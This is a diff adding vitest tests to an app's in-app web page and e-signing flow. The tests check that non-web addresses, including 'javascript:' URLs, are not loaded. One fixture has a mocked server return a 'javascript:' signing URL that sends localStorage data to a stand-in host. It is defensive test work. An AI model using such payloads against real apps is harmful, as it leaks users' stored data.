@@ -1,6 +1,8 @@
 import { act, fireEvent, screen, waitFor, within } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { mockControl } from '@mock/control';
+import { endpoint, ok } from '@mock/endpoint';
+import { server } from '@mock/node';
 import { db, sessionOf } from '@mock/db';
 import { RealNameAuthController } from '@/body/agent/mine/real_name_auth/controller/real_name_auth_controller';
 import { zpSession } from '@/config/app_session';
@@ -75,6 +77,31 @@ describe('in-app web page', () => {
     expect(page.getByRole('progressbar').getAttribute('aria-valuenow')).toBe('40');
     act(() => view.progress(100));
     expect(page.queryByRole('progressbar')).toBeNull();
+  });
+
+  it.each([
+    ['javascript:alert(localStorage.length)'],
+    ['httpx://h5.tandiro.example/a'],
+    ['/h5/pages/qvt/userManual'],
+  ])('an address %j that is not a web address is not loaded', async (url) => {
+    const view = await openWebPage({ url, title: '活动' });
+    expect(view.loaded).toEqual([]);
+    expect(within(topLayer()).queryByRole('progressbar')).toBeNull();
+  });
+
+  it.each([
+    ['the authorisation', PERSON_AUTH, REAL_BACK],
+    ['the contract', CREATE, RESULT],
+  ])('a "javascript:" signing address in the reply for %s is not loaded', async (_case, path, link) => {
+    server.use(
+      endpoint('post', path, () => ok({ signUrl: 'javascript:fetch("//x.example/"+localStorage.length)' })),
+    );
+    fillRealNameForm();
+    const view = await openWebPage(signingPage);
+    navigate(link);
+    await waitFor(() => expect(mockControl.requests(path)).toHaveLength(1));
+    await new Promise((r) => setTimeout(r, 50));
+    expect(view.loaded).toEqual([signingPage.url]);
   });
 
   it('a "title" of "" shows an empty header title', async () => {
@@ -216,6 +243,16 @@ describe('in-app web page', () => {
       await waitFor(() => expect(mockControl.requests('/agent/esign')).toHaveLength(1));
       await new Promise((r) => setTimeout(r, 50));
       expect(storedAuth()).toBe('0');
+    });
+
+    it('closing the in-app browser closes the page and, in the signing flow, checks the signature', async () => {
+      db.esign.set(10002, { id: 7, userId: 10002, signResult: '2', signFinishStatus: '2' });
+      const view = await openWebPage(signingPage);
+      act(() => view.closeByUser());
+      await waitFor(() => expect(nav.routes.map((r) => r.name)).toEqual(['/loginPage']));
+      await waitFor(() => expect(storedAuth()).toBe('1'));
+      expect(mockControl.requests('/agent/esign')).toHaveLength(1);
+      expect(view.disposed).toBe(true);
     });
 
     it.each([
